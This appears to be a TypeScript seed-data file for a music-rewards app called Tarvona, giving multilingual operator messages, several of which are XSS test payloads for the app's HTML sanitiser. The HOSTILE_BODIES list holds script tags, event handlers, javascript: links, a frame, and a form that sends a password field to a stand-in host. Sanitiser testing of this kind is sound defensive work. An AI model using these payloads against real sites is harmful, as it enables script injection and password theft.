// The operators' seeded system messages and the texts of the operators' replies. Some bodies carry
// hostile markup on purpose (script, event handlers, javascript: links, frames, an SVG with script),
// as a careless or compromised back office could send, so the app's sanitiser is exercised for real.

import type { Texts } from './core/lang'

export interface SeedMessage {
  title: Texts
  content: Texts
}

const same = (text: string): Texts => ({ zh: text, en: text, kor: text })

/** Markup that must show as text and formatting only: nothing may run or load from elsewhere. */
export const HOSTILE_BODIES: readonly string[] = [
  '<p>Scheduled maintenance tonight.</p><script>window.__hostile = (window.__hostile || 0) + 1; alert("script")</script>',
  '<p onclick="alert(\'click\')">Tap here for details</p><img src="javascript:alert(1)" onerror="alert(\'img\')" alt="notice">',
  '<p>Read the <a href="javascript:alert(\'link\')">announcement</a> or the <a href="https://tarvona.example/news">news page</a>.</p>',
  '<p>Video guide below.</p><iframe src="https://tracker.invalid/frame" onload="alert(\'frame\')"></iframe>',
  '<svg onload="alert(\'svg\')"><script>alert("svg script")</script><circle r="10"></circle></svg><p>Chart</p>',
  '<style>body{display:none}</style><form action="https://tracker.invalid/steal"><input name="password" placeholder="Your password"></form><p style="background:url(https://tracker.invalid/bg.png);color:#13a467">Green text</p>',
]

const HARMLESS: readonly SeedMessage[] = [
  {
    title: { zh: '欢迎来到 Tarvona', en: 'Welcome to Tarvona', kor: 'Tarvona에 오신 것을 환영합니다' },
    content: {
      zh: '<p>感谢注册！<b>每日听歌签到</b>可获得 TRV 奖励。</p><ul><li>完成实名认证</li><li>设置支付密码</li></ul>',
      en: '<p>Thank you for joining! The <b>daily listening sign-in</b> earns TRV.</p><ul><li>Verify your identity</li><li>Set a payment password</li></ul>',
      kor: '<p>가입해 주셔서 감사합니다! <b>매일 음악 출석</b>으로 TRV를 받을 수 있습니다.</p><ul><li>실명 인증을 완료하세요</li><li>결제 비밀번호를 설정하세요</li></ul>',
    },
  },
  {
    title: { zh: '提现到账时间说明', en: 'When withdrawals arrive', kor: '출금 도착 시간 안내' },
    content: {
      zh: '<p>USDT 提现在<strong>一个工作日内</strong>审核，之后通过 TRC20 网络发送。</p>',
      en: '<p>USDT withdrawals are reviewed <strong>within one working day</strong> and then sent over TRC20.</p>',
      kor: '<p>USDT 출금은 <strong>영업일 기준 1일 이내</strong>에 심사된 후 TRC20 네트워크로 전송됩니다.</p>',
    },
  },
  {
    title: { zh: '新版权等级上线', en: 'New copyright levels', kor: '새 저작권 등급 출시' },
    content: {
      zh: '<h3>V4 与 V5</h3><p>在生态页的<em>版权</em>中查看。</p>',
      en: '<h3>V4 and V5</h3><p>See them under <em>Copyright</em> on the Ecology tab.</p>',
      kor: '<h3>V4 및 V5</h3><p>생태 탭의 <em>저작권</em>에서 확인하세요.</p>',
    },
  },
  {
    title: { zh: '安全提醒', en: 'Security reminder', kor: '보안 알림' },
    content: {
      zh: '<p style="color:#f05454">客服不会索要您的密码或支付密码。</p>',
      en: '<p style="color:#f05454">Our service staff never ask for your password or payment password.</p>',
      kor: '<p style="color:#f05454">고객센터는 절대로 비밀번호나 결제 비밀번호를 묻지 않습니다.</p>',
    },
  },
]

// Enough messages for two pages of 15, newest last in this list.
export const SEED_MESSAGES: readonly SeedMessage[] = [
  ...Array.from({ length: 8 }, (_, index) => ({
    title: {
      zh: `每周音乐精选 第 ${index + 1} 期`,
      en: `Weekly music picks no. ${index + 1}`,
      kor: `주간 음악 추천 ${index + 1}호`,
    },
    content: {
      zh: `<p>本周为您精选了 <b>${10 + index}</b> 首新歌，去首页听听吧。</p>`,
      en: `<p>This week we picked <b>${10 + index}</b> new songs for you; find them on Home.</p>`,
      kor: `<p>이번 주 <b>${10 + index}</b>곡의 새 노래를 골랐습니다. 홈에서 들어 보세요.</p>`,
    },
  })),
  ...HOSTILE_BODIES.map((body, index) => ({
    title: same(`Service notice ${index + 1}`),
    content: same(body),
  })),
  ...HARMLESS,
]

export const REPLY_TEXTS = {
  operator: { zh: '客服 · 小米', en: 'Service · Mia', kor: '고객센터 · 미아' },
  answer: {
    zh: '您好，我们已收到您的问题，正在为您核实，请留意本页的回复。',
    en: 'Hello, we have received your question and are looking into it; please watch this page for our answer.',
    kor: '안녕하세요. 문의를 받았으며 확인 중입니다. 이 페이지에서 답변을 확인해 주세요.',
  },
} satisfies Record<string, Texts>
